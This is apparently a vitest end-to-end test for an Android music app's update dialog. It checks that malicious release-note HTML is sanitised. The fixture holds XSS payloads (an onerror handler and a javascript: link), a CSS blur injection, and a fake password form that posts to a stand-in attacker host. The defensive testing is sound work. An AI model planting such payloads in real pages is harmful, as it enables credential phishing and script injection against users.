/**
 * The home's update dialog on an Android edition that takes in-app updates: hostile release notes.
 */
import { describe, expect, test } from 'vitest'
import { setupE2E } from './harness'

const t = setupE2E()

const androidEdition = () => `
  window.__FAKE_BRIDGE__ = {
    platform: 'android',
    plugins: { App: { getInfo: () => new Promise((done) => setTimeout(() => done({ id: 'org.tovenda.android', name: 'Cantomi!', version: '2.2', build: '120' }), 0)) } },
    androidBridge: { startApkDownload: () => undefined, installApk: () => undefined, fileExists: () => true },
  }
`

const offered = (content: string) => ({
  code: 130,
  name: '2.3',
  release: '2025-03-01 09:00:00',
  url: 'https://downloads.example.org/cantomiplayer-2.3.apk',
  length: 23_500_000,
  content,
  setting: { show_home: true },
})

describe('the update dialog', () => {
  test('hostile release notes run nothing and post nowhere, and keep their list bullets', async () => {
    const hostile =
      '<ul><li>修复播放问题</li><li>新增歌单</li></ul>' +
      '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button type="submit">确认</button></form>' +
      '<style>body { filter: blur(6px) }</style>' +
      '<img src="x" onerror="window.__pwned = 1"><a href="javascript:window.__pwned = 2">链接</a>'
    await t.api.state({ update: offered(hostile) })
    const { page } = await t.open('/music', { initScript: androidEdition(), config: { updateServiceUrl: `${t.stack.apiUrl}/outside/update` } })
    const dialog = page.locator('.update-dialog')
    await dialog.getByText('更新提醒').waitFor({ timeout: 15_000 })
    const notes = dialog.locator('.update-dialog__notes')
    await notes.locator('li').first().waitFor()
    expect(await notes.locator('li').allTextContents()).toEqual(['修复播放问题', '新增歌单'])
    expect(await notes.locator('li').first().evaluate((li) => getComputedStyle(li).display)).toBe('list-item')
    expect(await notes.locator('form, input, button, style, [onerror]').count()).toBe(0)
    expect(await notes.locator('a[href^="javascript"]').count()).toBe(0)
    expect(await page.evaluate(() => getComputedStyle(document.body).filter)).toBe('none')
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
  })
})
